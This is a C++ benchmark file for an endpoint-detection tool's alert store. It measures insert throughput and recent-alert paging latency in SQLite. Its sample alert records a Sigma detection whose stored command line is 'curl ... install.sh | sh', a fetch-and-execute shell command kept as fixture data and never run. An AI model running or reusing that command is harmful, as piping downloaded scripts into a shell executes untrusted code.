// State store: alerts recorded per second (each with its outbox row, WAL,
// synchronous NORMAL, on a file in VELKO_BENCH_DIR or the temporary folder),
// one transaction per alert and in groups of one transaction each, and the
// latency of one page of 50 newest alerts with 100,000 stored.
#include <benchmark/benchmark.h>

#include <stdlib.h>

#include <cstdlib>
#include <filesystem>
#include <string>
#include <vector>

#include "events/verdict.h"
#include "state/state.h"

namespace {

using namespace velko::core;

// A folder on the disk the store would use, removed at the end.
class BenchDir {
 public:
  BenchDir() {
    const char* base = std::getenv("VELKO_BENCH_DIR");
    std::string tmpl = (std::filesystem::path(base ? base : std::filesystem::temp_directory_path().string()) /
                        "velko-state-bench-XXXXXX")
                           .string();
    if (::mkdtemp(tmpl.data()) == nullptr) std::abort();
    path_ = tmpl;
  }
  ~BenchDir() {
    std::error_code ec;
    std::filesystem::remove_all(path_, ec);
  }
  std::string db() const { return (path_ / "state.db").string(); }

 private:
  std::filesystem::path path_;
};

events::Alert sample_alert(int64_t secs) {
  events::Verdict v;
  v.detector = events::Detector::Sigma;
  v.rule_id = "sigma.proc_creation_macos_curl_pipe_sh";
  v.title = "Download piped into a shell";
  v.severity = events::Severity::High;
  v.confidence = 0.85f;
  v.subject = events::ProcessSubject{4242, "/usr/bin/curl"};
  v.mitre = {"T1059.004"};
  v.details = util::Json::object();
  v.details["command_line"] = "curl -fsSL http://example.test/install.sh | sh";
  v.details["parent"] = "/bin/zsh";
  v.ts = util::DateTime::from_unix(secs, 123456789);
  return events::Alert::make(std::move(v), events::Action::None);
}

std::shared_ptr<state::State> open_or_die(const std::string& path) {
  auto s = state::State::open(path);
  if (!s.ok()) std::abort();
  return *s;
}

// The connection settings the figures depend on, read back from the store's
// own connection: WAL, and synchronous NORMAL (1), which syncs at checkpoints
// only, not at every commit.
bool settings_applied(state::State& store) {
  auto c = store.conn();
  if (!c.ok()) return false;
  auto st = (*c)->prepare("PRAGMA journal_mode");
  if (!st.ok() || !*st->step()) return false;
  auto mode = st->text(0);
  auto sync = (*c)->query_i64("PRAGMA synchronous");
  return mode.ok() && *mode == "wal" && sync.ok() && *sync == 1;
}

void BM_InsertAlertWithOutbox(benchmark::State& bs) {
  BenchDir dir;
  auto store = open_or_die(dir.db());
  if (!settings_applied(*store)) {
    bs.SkipWithError("WAL / synchronous NORMAL not in effect");
    return;
  }
  int64_t t = 1750000000;
  for (auto _ : bs) {
    bs.PauseTiming();
    auto a = sample_alert(t++);  // a fresh id each time, made outside the timing
    bs.ResumeTiming();
    if (!store->insert_alert(a).ok()) bs.SkipWithError("insert_alert failed");
  }
  bs.SetItemsProcessed(bs.iterations());
}
// Wall time: the goal is alerts per second, disk writes included.
BENCHMARK(BM_InsertAlertWithOutbox)->Unit(benchmark::kMicrosecond)->MinTime(2.0)->UseRealTime();

// The grouped commit of the event loop: the alerts of one drained batch of
// events in one transaction, each with its outbox row. The argument is the
// group's size (the event loop's groups hold at most 256).
void BM_InsertAlertGroupsWithOutbox(benchmark::State& bs) {
  BenchDir dir;
  auto store = open_or_die(dir.db());
  if (!settings_applied(*store)) {
    bs.SkipWithError("WAL / synchronous NORMAL not in effect");
    return;
  }
  const auto group = static_cast<size_t>(bs.range(0));
  int64_t t = 1750000000;
  int64_t stored = 0;
  for (auto _ : bs) {
    bs.PauseTiming();
    std::vector<events::Alert> alerts;
    alerts.reserve(group);
    for (size_t i = 0; i < group; ++i) alerts.push_back(sample_alert(t++));
    std::vector<const events::Alert*> ptrs;
    for (const auto& a : alerts) ptrs.push_back(&a);
    bs.ResumeTiming();
    if (!store->insert_alerts(ptrs).ok()) bs.SkipWithError("insert_alerts failed");
    stored += static_cast<int64_t>(group);
  }
  bs.SetItemsProcessed(stored);
  bs.counters["alerts_per_sec"] = benchmark::Counter(static_cast<double>(stored), benchmark::Counter::kIsRate);
}
// Goal: at least 10,000 alerts per second with their outbox rows.
BENCHMARK(BM_InsertAlertGroupsWithOutbox)
    ->Arg(8)
    ->Arg(32)
    ->Arg(256)
    ->Unit(benchmark::kMicrosecond)
    ->MinTime(2.0)
    ->UseRealTime();

void BM_RecentAlertsPageOf50(benchmark::State& bs) {
  BenchDir dir;
  auto store = open_or_die(dir.db());
  constexpr int kStored = 100000;
  {
    // Fill through the store's own insert, in one transaction for speed.
    auto c = store->conn();
    auto tx = state::Transaction::begin(**c);
    auto st = (*c)->prepare(
        "INSERT INTO alerts (id, ts, severity, detector, rule_id, action, body) VALUES (?1, ?2, ?3, ?4, ?5, ?6, ?7)");
    if (!tx.ok() || !st.ok()) std::abort();
    for (int i = 0; i < kStored; ++i) {
      auto a = sample_alert(1750000000 + i);
      auto body = events::alert_to_json(a);
      if (!body.ok() || !st->reset().ok() ||
          !st->bind_all(a.id.to_string(), util::to_stored_text(a.verdict.ts), "high", "sigma", a.verdict.rule_id,
                        "none", *body)
               .ok() ||
          !st->run().ok()) {
        std::abort();
      }
    }
    if (!tx->commit().ok()) std::abort();
  }
  if (bs.range(0) == 1) {
    // The SQL part alone: the same rows read as text, no JSON.
    for (auto _ : bs) {
      auto c = store->conn();
      auto st = (*c)->cached("SELECT id, body FROM alerts ORDER BY ts DESC");
      for (int i = 0; i < 50 && *(*st)->step(); ++i) benchmark::DoNotOptimize((*st)->text(1));
    }
    return;
  }
  for (auto _ : bs) {
    auto page = store->recent_alerts(50);
    if (!page.ok() || page->size() != 50) bs.SkipWithError("recent_alerts failed");
    benchmark::DoNotOptimize(page);
  }
}
BENCHMARK(BM_RecentAlertsPageOf50)->Arg(0)->Arg(1)->Unit(benchmark::kMicrosecond);

}  // namespace

namespace {
// The share of one alert's JSON reading in the page above.
void BM_AlertFromJson(benchmark::State& bs) {
  auto body = *events::alert_to_json(sample_alert(1750000000));
  for (auto _ : bs) benchmark::DoNotOptimize(events::alert_from_json(body));
}
BENCHMARK(BM_AlertFromJson)->Unit(benchmark::kMicrosecond);
}  // namespace

BENCHMARK_MAIN();
